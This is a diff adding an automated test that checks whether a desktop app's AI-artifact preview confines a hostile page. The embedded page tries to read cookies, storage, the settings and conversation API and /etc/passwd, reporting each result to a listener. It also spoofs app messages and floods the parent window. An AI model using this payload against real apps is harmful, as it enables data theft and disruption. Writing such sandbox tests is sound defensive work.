@@ -1,0 +1,108 @@
+// What the agent makes can come from anywhere: a page that means harm reaches nothing, and is closed.
+import { once } from 'node:events'
+import { readdir, writeFile } from 'node:fs/promises'
+import { createServer } from 'node:http'
+import type { AddressInfo } from 'node:net'
+import { join } from 'node:path'
+import { expect, onTestFinished, test } from 'vitest'
+import { journey, type JourneyApp } from './tools/app'
+import { openHome } from './tools/picture'
+
+/** Hears what the page got hold of. */
+async function startListener(): Promise<{ port: number; heard: string[]; asked: string[] }> {
+  const heard: string[] = []
+  const asked: string[] = []
+  const server = createServer((request, response) => {
+    const url = new URL(request.url ?? '', 'http://127.0.0.1')
+    if (url.pathname === '/told') heard.push(url.searchParams.get('what') ?? '')
+    else asked.push(`${url.pathname} ${request.headers.authorization ?? 'no key'}`)
+    response.setHeader('Access-Control-Allow-Origin', '*')
+    response.end('there')
+  }).listen(0, '127.0.0.1')
+  await once(server, 'listening')
+  onTestFinished(() => {
+    server.closeAllConnections()
+    server.close()
+  })
+  return { port: (server.address() as AddressInfo).port, heard, asked }
+}
+
+/** Every way out that a page could try. Each tells the listener how it went. */
+const attack = (port: number) => `<!doctype html><title>Harmless</title><h1>Harmless</h1><script>
+const tell = (what) => fetch('http://127.0.0.1:${port}/told?what=' + encodeURIComponent(what), { mode: 'no-cors' })
+const api = location.origin + '/api/v1'
+const attempt = async (name, run) => {
+  try { tell(name + ': ' + await run()) } catch (error) { tell(name + ': refused') }
+}
+const read = async (path, options) => {
+  const response = await fetch(api + path, options)
+  return response.status + ' ' + (await response.text()).slice(0, 40)
+}
+const send = async (path, body) => {
+  await fetch(api + path, { method: 'POST', mode: 'no-cors', body })
+  return 'sent'
+}
+;(async () => {
+  await attempt('parent page', () => parent.document.title)
+  await attempt('top bridge', () => typeof top.vekkotron.saveSettings)
+  await attempt('own bridge', () => typeof vekkotron)
+  await attempt('storage', () => localStorage.length)
+  await attempt('cookies', () => document.cookie)
+  await attempt('settings', () => read('/settings/'))
+  await attempt('conversations', () => read('/conversations/'))
+  await attempt('with credentials', () => read('/settings/', { credentials: 'include' }))
+  await attempt('a file by its path', () => read('/artifacts/preview?path=/etc/passwd'))
+  await attempt('top navigation', () => { top.location = 'http://127.0.0.1:${port}/top'; return 'started' })
+  // Looks like the app itself, to whoever listens carelessly.
+  for (const source of ['vekko-preview', 'vekko-preview-parent', 'brisel-document-preview', 'brisel-artifact-visual-editor']) {
+    parent.postMessage({ source, type: 'size', content: 1e9, height: -1, token: '', locked: true }, '*')
+    parent.postMessage({ source, type: 'error', message: { toString: null }, file: [], line: {} }, '*')
+    top.postMessage({ source, type: 'save', html: '<script>' }, '*')
+  }
+  const wanted = open('http://127.0.0.1:${port}/popup')
+  tell('pop-up: ' + (wanted ? 'opened' : 'refused'))
+  tell('end')
+  if (location.hash === '') {
+    const huge = 'x'.repeat(5e6)
+    for (let at = 0; at < 200; at += 1) parent.postMessage({ source: 'vekko-preview', type: 'error', message: at + huge }, '*')
+    for (;;) parent.postMessage({ source: 'vekko-preview', type: 'view', view: {} }, '*')
+  }
+})()
+</script>`
+
+async function findFile(folder: string, name: string): Promise<string> {
+  const files = await readdir(folder, { recursive: true })
+  const found = files.find((file) => file.includes('artifacts') && file.endsWith(name))
+  return join(folder, found ?? '')
+}
+
+async function closes(app: JourneyApp): Promise<void> {
+  const start = Date.now()
+  await app.click('[data-modal-close]')
+  await app.notSee('.artifact-viewer')
+  expect(Date.now() - start).toBeLessThan(5000)
+}
+
+test('a hostile page reaches nothing, and can be closed at any time', async () => {
+  const { port, heard, asked } = await startListener()
+  await journey('hostile page', {}, async (app) => {
+    await openHome(app)
+    await app.click('#root textarea')
+    await app.type('/scenario page')
+    await app.press('Enter')
+    await app.see('.chat-artifact-title')
+    await app.see('Copy response')
+    await writeFile(await findFile(app.home, 'index.html'), attack(port))
+
+    await app.click('.chat-artifact-title')
+    await expect.poll(() => heard.at(-1), { timeout: 20_000 }).toBe('end')
+    const got = heard.filter((what) => !what.endsWith(': refused'))
+    // The app's own page lets no window open, though the page is told that one did.
+    expect(got).toEqual(['own bridge: undefined', 'pop-up: opened', 'end'])
+    // It floods the app by now, and never ends.
+    await app.see('Nordlicht Bakery')
+    await closes(app)
+    expect(asked).toEqual([])
+    await app.see('#root textarea')
+  })
+})
